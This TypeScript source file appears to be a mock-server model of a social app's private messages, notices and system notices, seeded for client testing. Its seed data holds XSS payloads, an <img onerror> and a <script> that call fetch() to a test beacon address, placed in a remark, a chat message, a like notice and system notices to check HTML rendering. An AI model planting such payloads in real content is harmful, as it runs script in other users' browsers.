// The circle's messages: private conversations with their messages and remarks, the notices of
// likes, comments, collections and new fans, and the system notices. One model per sandbox state.
//
// Rules: a conversation is a friend's while the user follows the other, else a stranger's. A fourth
// message to someone who never answered is refused, as is any message across a block, an empty one
// or one over 200 characters. Reading page 1 of a chat clears its unread count, reading page 1 of a
// notice kind clears that kind's counter. Deleting a friend drops the conversation and its messages.
import { pathOfName } from '../catalogue'
import type { CallContext } from '../handlers'
import { circleUser, FANS_FIRST, FOLLOWS_ME, HOSTILE, I_FOLLOW, LEVEL0, ME, MUTUAL, OFFICIAL, PEOPLE_FIRST, type CircleUser } from '../fixtures/circle-users'
import { XSS_HIT } from '../reply-mode'
import { apiFail, apiOk, CODE_BAD_REQUEST, controlBody, type Json } from '../protocol'
import type { SandboxState } from '../state'
import { findUserByMobile, users } from '../fixtures/users'
import { pageOf } from './compilations'
import { circleOf, CODE_DENIED, CODE_NOT_FOUND, dateText } from './circle'
import { imageUrl } from '../fixtures/images'
import type { Area } from './index'

/**
 * Measured by string length, so in UTF-16 units; a sign outside the basic plane, such as most
 * emoji, counts twice.
 */
export const MAX_MESSAGE = 200
/**
 * The refusal in setRemark spells out the 15 in its text, so a change here needs one there.
 */
export const REMARK_MAX = 15
/**
 * The banner text names the three messages in words and must change with this number. The seed
 * also sends this many messages to LEVEL0, which keeps that chat right at the limit.
 */
export const UNANSWERED_LIMIT = 3
export const UNANSWERED_MSG = '对方未回复，只可留言三条信息！'
/**
 * Answered for a block in either direction, so the sender cannot tell from it who blocked whom.
 */
export const BLOCKED_MSG = '对方在黑名单内，不能发送信息'
/** 10001's friends with a conversation, in list order: 45, 10, 0 and 500 messages lead. */
export const FRIEND_500 = PEOPLE_FIRST
/**
 * Must be one of the friends seeded by the loop in the constructor, or its remark would have no
 * conversation row to appear in.
 */
export const FRIEND_HOSTILE_REMARK = PEOPLE_FIRST + 1
/**
 * Counts the four leading friends and the 21 the loop adds. It is also the highest n the friends
 * control accepts.
 */
export const FRIENDS_SEEDED = 25
/**
 * The seeded dates count down from day 12 to day 01 as 13 - i, so a larger number would give day
 * 00 and below.
 */
export const SYSTEM_NOTICES = 12

/**
 * The model's clock starts at a fixed value instead of the real time, so every fresh state has the
 * same times and the same order.
 */
const BASE_AT = 1717300000
/**
 * Text that would call the XSS_HIT address if a client rendered it as HTML. The p value tells
 * which field it came through.
 */
const hostile = (p: string) => `<img src="x" onerror="fetch('${XSS_HIT}?p=${p}')">`

interface Message {
  id: number
  from: number
  content: string
  at: number
}

/**
 * One object shared by both users, not a copy for each. Whatever one side deletes or adds is
 * therefore changed for the other too.
 */
interface Conversation {
  /**
   * In the order the conversation was first asked for, not sorted, so whoever looks for the other
   * user must check both places.
   */
  users: [number, number]
  /** oldest first */
  messages: Message[]
  /**
   * User id to the number of messages that user has not read; a missing entry counts as 0.
   */
  unread: Map<number, number>
  /**
   * The sort key of the conversation list. It is the time of the last message, or of creation
   * while there is none.
   */
  touched: number
}

export interface Notice {
  user_id: number
  /**
   * The row's own type, which is not the kind the notices map is keyed by: likes alone hold rows
   * of type 2 and of type 3.
   */
  type: number
  createtime: number
  content: string
  /**
   * An empty string stands for no picture; the reply then leaves the key out.
   */
  image: string
  tid: number
}

interface SystemNotice {
  id: number
  title: string
  content: string
  addtime: string
  read: boolean
}

/**
 * Puts the smaller id first so both directions meet in one entry: key(5, 3) and key(3, 5) both
 * give '3-5'. Looking up a conversation in any other way would split it in two.
 */
const key = (a: number, b: number) => (a < b ? `${a}-${b}` : `${b}-${a}`)

/**
 * Holds the data and keeps ids, times and unread counts in step. It does not check blocks, lengths
 * or the unanswered limit; the handlers do that before they call it.
 */
export class MessageModel {
  readonly conversations = new Map<string, Conversation>()
  /** who → whom → remark */
  readonly remarks = new Map<number, Map<number, string>>()
  /** kind (1 likes, 2 comments, 3 collections, 4 fans) → rows, newest first; 10001's */
  readonly notices = new Map<number, Notice[]>()
  /**
   * Kind 3 has no entry because collections have no counter. The numbers are seeded by hand and
   * need not match the row counts: 3 of the 13 likes are unread.
   */
  readonly unreadNotices = new Map<number, number>([
    [1, 3],
    [2, 0],
    [4, 12],
  ])
  /**
   * Latest first. The list replies in this order, and messageCounters takes the first entry as the
   * latest notice.
   */
  readonly system: SystemNotice[] = []
  private nextId = 1
  /**
   * Moves on by one for every new conversation and every message, so no two conversations share a
   * touched value and their order is never a tie.
   */
  private clock = BASE_AT

  constructor() {
    const friends: [number, number][] = [
      [MUTUAL, 45],
      [I_FOLLOW, 10],
      [OFFICIAL, 0],
      [FRIEND_500, 500],
    ]
    // Runs i from 1 to 21, which with the four friends above makes 25. It starts at 1 because
    // PEOPLE_FIRST itself is FRIEND_500 and is already in the list.
    for (let i = 1; i < FRIENDS_SEEDED - 3; i++) friends.push([PEOPLE_FIRST + i, 2])
    // the list shows the latest first: seed from the last friend to the first
    for (const [who, n] of [...friends].reverse()) this.seedChat(who, n)
    // Has to follow the seeding, since seedChat ends by setting this count to 0.
    this.conversation(ME, MUTUAL).unread.set(ME, 2)
    this.remark(ME, FRIEND_HOSTILE_REMARK, `${hostile('chat-remark')}备注`)
    // strangers: one who wrote, one I wrote three times without an answer, a hostile one
    this.seedChat(FOLLOWS_ME, 5)
    // Three messages and no answer: the chat is at the limit, and the next send by ME is refused.
    for (let k = 0; k < UNANSWERED_LIMIT; k++) this.add(ME, LEVEL0, `你好，在吗？（${k + 1}）`)
    // Added directly and not through seedChat, so it stays unread. As the last message of the seed
    // it also puts this stranger on top of the list.
    this.add(HOSTILE, ME, `${hostile('chat-message')}加我领福利`)
    this.seedNotices()
    // Notice 1 is the newest, with the date 06-12, and notice 12 the oldest, with 06-01. Numbers
    // 3, 6, 9 and 12 start out read, which leaves eight unread.
    for (let i = 1; i <= SYSTEM_NOTICES; i++) {
      this.system.push({
        id: i,
        title: i === 2 ? `${hostile('system-title')}账号安全提醒` : `系统通知${i}`,
        content: i === 3 ? `<script>fetch('${XSS_HIT}?p=system-content')</script>维护公告` : `第${i}条系统通知的内容，感谢您的支持。`,
        addtime: `06-${String(13 - i).padStart(2, '0')}`,
        read: i % 3 === 0,
      })
    }
  }

  private seedChat(who: number, n: number): void {
    // Creates the conversation even for n = 0, when the loop adds nothing; otherwise a friend
    // without messages would be missing from the list.
    const c = this.conversation(ME, who)
    for (let k = 0; k < n; k++) {
      // The speakers repeat as other, me, other. Five messages thus come from the other at k = 0,
      // 2 and 3 and from ME at 1 and 4. The first is always the other's, so a seeded chat with
      // messages counts as answered.
      const from = k % 3 === 1 ? ME : who
      this.add(from, from === ME ? who : ME, `第${k + 1}条消息${k % 7 === 0 ? '，周末一起开黑吗？' : ''}`)
    }
    // Clears what add has counted up for ME, so seeded chats begin as read. The other user's count
    // is left alone.
    c.unread.set(ME, 0)
  }

  private seedNotices(): void {
    // Each step goes one hour back, so index 0 is the newest and the arrays are already in the
    // order the map asks for.
    const at = (k: number) => BASE_AT - k * 3600
    // Types alternate 2, 3, 2 and so on, and k = 0, 3, 6, 9 and 12 have pictures, so readers meet
    // rows with and without the image field. Row 4 carries the hostile text.
    const likes: Notice[] = Array.from({ length: 13 }, (_, k) => ({
      user_id: k === 4 ? HOSTILE : FANS_FIRST + k,
      type: k % 2 === 0 ? 2 : 3,
      createtime: at(k),
      content: k === 4 ? `${hostile('notice-content')}好帖` : `我的帖子第${k + 1}篇`,
      image: k % 3 === 0 ? imageUrl('shot', k + 1) : '',
      tid: 100001 + k,
    }))
    const comments: Notice[] = Array.from({ length: 4 }, (_, k) => ({ user_id: FANS_FIRST + k, type: k % 2 === 0 ? 2 : 1, createtime: at(k), content: `评论内容${k + 1}`, image: k === 0 ? imageUrl('shot', 9) : '', tid: 100001 }))
    const collections: Notice[] = Array.from({ length: 2 }, (_, k) => ({ user_id: FANS_FIRST + k, type: 2, createtime: at(k), content: `收藏的帖子${k + 1}`, image: '', tid: 100002 }))
    const fans: Notice[] = Array.from({ length: 12 }, (_, k) => ({ user_id: k === 0 ? FOLLOWS_ME : FANS_FIRST + k, type: 2, createtime: at(k), content: '', image: '', tid: 0 }))
    this.notices.set(1, likes)
    this.notices.set(2, comments)
    this.notices.set(3, collections)
    this.notices.set(4, fans)
  }

  /**
   * Creates the conversation when there is none, which also uses up a clock tick. Code that only
   * reads should use conversations.get with key, or looking would bring a deleted chat back.
   */
  conversation(a: number, b: number): Conversation {
    let c = this.conversations.get(key(a, b))
    if (!c) this.conversations.set(key(a, b), (c = { users: [a, b], messages: [], unread: new Map(), touched: this.clock++ }))
    return c
  }

  /**
   * Stores the message without any check; callers must have applied the rules first.
   */
  add(from: number, to: number, content: string): Message {
    const c = this.conversation(from, to)
    const m = { id: this.nextId++, from, content, at: this.clock++ }
    c.messages.push(m)
    // Moves the conversation to the top of the list for both users.
    c.touched = m.at
    // Only the receiver's count grows. Sending does not mark the sender's own unread messages as
    // read.
    c.unread.set(to, (c.unread.get(to) ?? 0) + 1)
    return m
  }

  /**
   * Replaces an earlier remark without checking its length, which is how the seed can store one
   * longer than REMARK_MAX.
   */
  remark(who: number, whom: number, text: string): void {
    let m = this.remarks.get(who)
    if (!m) this.remarks.set(who, (m = new Map()))
    m.set(whom, text)
  }

  remarkOf(who: number | null, whom: number): string {
    // A null viewer has no remarks, and an empty string also stands for a user who was given none.
    return who === null ? '' : (this.remarks.get(who)?.get(whom) ?? '')
  }

  /** The user's conversations, the latest first. */
  of(who: number): { other: number; c: Conversation }[] {
    // The spread makes a new array, so sorting leaves the map alone. The conversations in it are
    // the live objects, and changes to them stay.
    return [...this.conversations.values()]
      .filter((c) => c.users.includes(who))
      .sort((x, y) => y.touched - x.touched)
      .map((c) => ({ other: c.users[0] === who ? c.users[1] : c.users[0], c }))
  }

  /** Keeps only the first n friend conversations of the user. */
  keepFriends(state: SandboxState, who: number, n: number): void {
    // Friends are told by the follow state at the moment of the call, and the latest come first.
    // With 25 friends and n = 10 the 15 oldest conversations are deleted and strangers stay; a
    // later call with a larger n does not bring them back.
    const friends = this.of(who).filter(({ other }) => circleOf(state).following(who, other))
    for (const { c } of friends.slice(n)) this.conversations.delete(key(c.users[0], c.users[1]))
  }
}

/**
 * Keyed weakly by the state, so a model does not outlive the sandbox it belongs to.
 */
const perState = new WeakMap<SandboxState, MessageModel>()

/**
 * Seeds the model on first use. Everything here reaches it through this function, so after a reset
 * has dropped the entry the next call gets a new seed.
 */
export function messagesOf(state: SandboxState): MessageModel {
  let m = perState.get(state)
  if (!m) perState.set(state, (m = new MessageModel()))
  return m
}

type Ctx = CallContext
/**
 * Takes a number or a numeric string: 5 and '5' both give 5. A blank string gives NaN, not the 0
 * that Number would make of it, and NaN then fails every comparison with an id, a kind or a page.
 */
const num = (v: unknown): number => (typeof v === 'number' ? v : typeof v === 'string' && v.trim() !== '' ? Number(v) : NaN)
const badRequest = (msg = '参数错误') => apiFail(CODE_BAD_REQUEST, msg)

/** The other user of a call (`t_user_id`): never oneself. */
function other(ctx: Ctx): CircleUser | Json {
  const u = circleUser(num(ctx.body.t_user_id))
  if (!u) return apiFail(CODE_NOT_FOUND, '用户不存在')
  // ctx.user! relies on the login: true with which the handlers that call this are registered.
  return u.id === ctx.user!.id ? badRequest('不能和自己聊天') : u
}
/**
 * Tells a user from a refusal by its string login, so a refusal must never get a field of that
 * name. Handlers return the refusal unchanged.
 */
const isUser = (v: CircleUser | Json): v is CircleUser => typeof (v as CircleUser).login === 'string'

/** The fields of the profile that belong to the chat: the viewer's remark and the login name. */
export function chatProfileFields(state: SandboxState, viewer: number | null, u: CircleUser): Json {
  return { friends_remark: messagesOf(state).remarkOf(viewer, u.id), username: u.login }
}

/** `bbsMessageUserList` with status 1 (friends) or 2 (strangers). */
export function conversationRows(ctx: Ctx, status: 1 | 2, keyword: string): Json[] {
  const me = ctx.user!.id
  const m = messagesOf(ctx.state)
  const circle = circleOf(ctx.state)
  // For status 1 the comparison keeps followed users, for status 2 the rest, so following someone
  // moves the chat between the lists without touching it. Blocks in either direction drop out of
  // both. The keyword is matched against nickname and login name, not the remark, and the rows
  // come back unpaged.
  return m
    .of(me)
    .filter(({ other }) => circle.following(me, other) === (status === 1) && !circle.apart(me, other))
    .map(({ other, c }) => ({ u: circleUser(other)!, c }))
    .filter(({ u }) => keyword === '' || u.nickname.includes(keyword) || u.login.includes(keyword))
    .map(({ u, c }) => {
      // Undefined for a conversation without messages; its last text and time are then sent as
      // empty strings.
      const last = c.messages[c.messages.length - 1]
      return {
        id: u.id,
        avatar: u.avatar ?? '',
        remark: m.remarkOf(me, u.id),
        user_nicename: u.nickname,
        user_login: u.login,
        last_message_content: last?.content ?? '',
        last_message_time: last ? dateText(last.at).slice(5, 16) : '',
        messageNum: c.unread.get(me) ?? 0,
      }
    })
}

function messageList(ctx: Ctx): Json {
  const u = other(ctx)
  if (!isUser(u)) return u
  const me = ctx.user!.id
  // A plain lookup, so that reading a chat that does not exist answers an empty list and leaves
  // none behind.
  const c = messagesOf(ctx.state).conversations.get(key(me, u.id))
  // Copied before reversing, because reverse works in place and the stored messages must stay
  // oldest first for the last-message lookup and for new ones.
  const rows = c ? [...c.messages].reverse() : []
  const page = pageOf(rows, ctx.body)
  if ('refusal' in page) return page.refusal
  // Placed after the paging check, so a refused request leaves the count standing. num lets the
  // string '1' count as page 1 as well.
  if (c && num(ctx.body.page) === 1) c.unread.set(me, 0)
  return apiOk({ list: page.list.map((r) => ({ id: r.id, content: r.content, is_left: r.from === me ? 0 : 1, time: dateText(r.at) })) })
}

function messageRecord(ctx: Ctx): Json {
  const u = other(ctx)
  if (!isUser(u)) return u
  const me = ctx.user!.id
  const content = ctx.body.content
  // Blank text is refused, but accepted text is stored as it came, with its outer spaces.
  if (typeof content !== 'string' || content.trim() === '') return badRequest('请输入内容')
  if (content.length > MAX_MESSAGE) return badRequest(`消息不能超过${MAX_MESSAGE}字`)
  if (circleOf(ctx.state).apart(me, u.id)) return apiFail(CODE_DENIED, BLOCKED_MSG)
  const m = messagesOf(ctx.state)
  const c = m.conversations.get(key(me, u.id))
  // One message from the other, however old, lifts the limit for good while the conversation
  // exists.
  const answered = c?.messages.some((x) => x.from === u.id) ?? false
  const mine = c?.messages.filter((x) => x.from === me).length ?? 0
  // With messages 1 to 3 sent, mine is 3 and the fourth stops here. After a deletion there is no
  // conversation, so the count begins again at 0.
  if (!answered && mine >= UNANSWERED_LIMIT) return apiFail(CODE_DENIED, UNANSWERED_MSG)
  const sent = m.add(me, u.id, content)
  return apiOk({ id: sent.id, time: dateText(sent.at) }, '发送成功')
}

function setRemark(ctx: Ctx): Json {
  const u = other(ctx)
  if (!isUser(u)) return u
  const remark = ctx.body.remark
  // Not trimmed, so a single space is a valid remark. As the empty string is refused, this call
  // can replace a remark but not remove it.
  if (typeof remark !== 'string' || remark.length < 1 || remark.length > REMARK_MAX) return badRequest('请输入1到15位用户备注')
  messagesOf(ctx.state).remark(ctx.user!.id, u.id, remark)
  return apiOk({}, '设置成功')
}

function deleteFriend(ctx: Ctx): Json {
  const u = other(ctx)
  if (!isUser(u)) return u
  const m = messagesOf(ctx.state)
  // Map.delete answers false when nothing was there, which gives the second delete its not found.
  // The whole conversation goes, for both users, while remarks are stored apart and stay.
  if (!m.conversations.delete(key(ctx.user!.id, u.id))) return apiFail(CODE_NOT_FOUND, '好友不存在')
  return apiOk({}, '删除成功')
}

function notice(ctx: Ctx): Json {
  const kind = num(ctx.body.type)
  // Also catches a missing or unreadable type, since NaN is not in the list.
  if (![1, 2, 3, 4].includes(kind)) return badRequest('类型错误')
  const me = ctx.user!.id
  const m = messagesOf(ctx.state)
  const circle = circleOf(ctx.state)
  // The seeded rows belong to ME alone; everyone else gets an empty list.
  const rows = me === ME ? (m.notices.get(kind) ?? []) : []
  const page = pageOf(rows, ctx.body)
  if ('refusal' in page) return page.refusal
  if (num(ctx.body.page) === 1 && m.unreadNotices.has(kind)) m.unreadNotices.set(kind, 0)
  // is_fans is worked out at reply time, so a follow made since the notice shows at once.
  return apiOk({
    list: page.list.map((n) => {
      const u = circleUser(n.user_id)!
      return {
        user_id: u.id,
        avatar: u.avatar ?? '',
        nickname: u.nickname,
        type: n.type,
        createtime: n.createtime,
        content: n.content,
        ...(n.image ? { image: n.image } : {}),
        tid: n.tid,
        is_fans: circle.followState(me, u.id),
      }
    }),
  })
}

function systemNoticeList(ctx: Ctx): Json {
  const type = num(ctx.body.type)
  if (type !== 1 && type !== 2) return badRequest('类型错误')
  // Type 2 is accepted but has no rows. Listing does not mark a notice as read; only its detail
  // does.
  const rows = type === 1 && ctx.user!.id === ME ? messagesOf(ctx.state).system : []
  const page = pageOf(rows, ctx.body)
  if ('refusal' in page) return page.refusal
  return apiOk({ list: page.list.map((n) => ({ id: n.id, title: n.title, content: n.content, addtime: n.addtime, is_read: n.read ? 1 : 0 })) })
}

function systemNoticeDetail(ctx: Ctx): Json {
  // Other users get the same not found as for an unknown id.
  const n = ctx.user!.id === ME ? messagesOf(ctx.state).system.find((x) => x.id === num(ctx.body.tid)) : undefined
  if (!n) return apiFail(CODE_NOT_FOUND, '通知不存在')
  // The counter for system notices is taken from these marks, so opening a detail lowers it by one
  // the first time.
  n.read = true
  return apiOk({ title: n.title, addtime: n.addtime, content: n.content })
}

/** The counters of `bbsWelfare` for the user: `collection` is never sent. */
export function messageCounters(state: SandboxState, viewer: number | null): Json {
  const m = messagesOf(state)
  // A signed-out viewer is null and so, like any other user, gets zeros and empty texts.
  const mine = viewer === ME
  const unreadSystem = mine ? m.system.filter((n) => !n.read) : []
  // The latest notice is shown whether it has been read or not, so its text may stand next to a
  // count of 0.
  const latest = mine ? m.system[0] : undefined
  return {
    like: mine ? (m.unreadNotices.get(1) ?? 0) : 0,
    comments: mine ? (m.unreadNotices.get(2) ?? 0) : 0,
    fans: mine ? (m.unreadNotices.get(4) ?? 0) : 0,
    system_last_msg: latest?.title ?? '',
    system_last_time: latest?.addtime ?? '',
    system_count: unreadSystem.length,
    msr_last_msg: '',
    msr_last_time: '',
    msr_count: 0,
  }
}

/**
 * login: true is what the ctx.user! in these handlers rests on. conversationRows and
 * messageCounters are exported instead, for calls that are registered elsewhere.
 */
export const area: Area = {
  name: 'circle-messages',
  handlers: {
    [pathOfName('bbsMessageList')]: { login: true, reply: messageList },
    [pathOfName('bbsMessageRecord')]: { login: true, reply: messageRecord },
    [pathOfName('bbsSetRemark')]: { login: true, reply: setRemark },
    [pathOfName('bbsDeleteFriend')]: { login: true, reply: deleteFriend },
    [pathOfName('BbsNotice')]: { login: true, reply: notice },
    [pathOfName('bbsSystemNoticeList')]: { login: true, reply: systemNoticeList },
    [pathOfName('bbsSystemNoticeDetail')]: { login: true, reply: systemNoticeDetail },
  },
  mount(app, state) {
    // Bound so that the earlier reset still works when called on its own, and wrapped so that its
    // work is kept.
    const reset = state.reset.bind(state)
    state.reset = () => {
      reset()
      // The state object stays the same across a reset, so without this the old model would be
      // found again.
      perState.delete(state)
    }
    // { mobile?, n }: the account keeps only its first n friend conversations (at most 25)
    app.post('/_control/circle/friends', async (c) => {
      if (!state.control) return c.notFound()
      const body = await controlBody(c.req.raw)
      const u = body?.mobile === undefined ? users[0] : findUserByMobile(body.mobile)
      const n = body?.n
      // Number.isInteger turns away a missing n, a numeric string and fractions, so the casts
      // after it hold.
      if (!u || !Number.isInteger(n) || (n as number) < 0 || (n as number) > FRIENDS_SEEDED) {
        return c.json({ ok: false, error: `body must be { mobile?: a fixture mobile, n: 0 to ${FRIENDS_SEEDED} }` }, 400)
      }
      messagesOf(state).keepFriends(state, u.id, n as number)
      // Returns the n that was asked for; it does not count the conversations left.
      return c.json({ ok: true, friends: n })
    })
  },
}

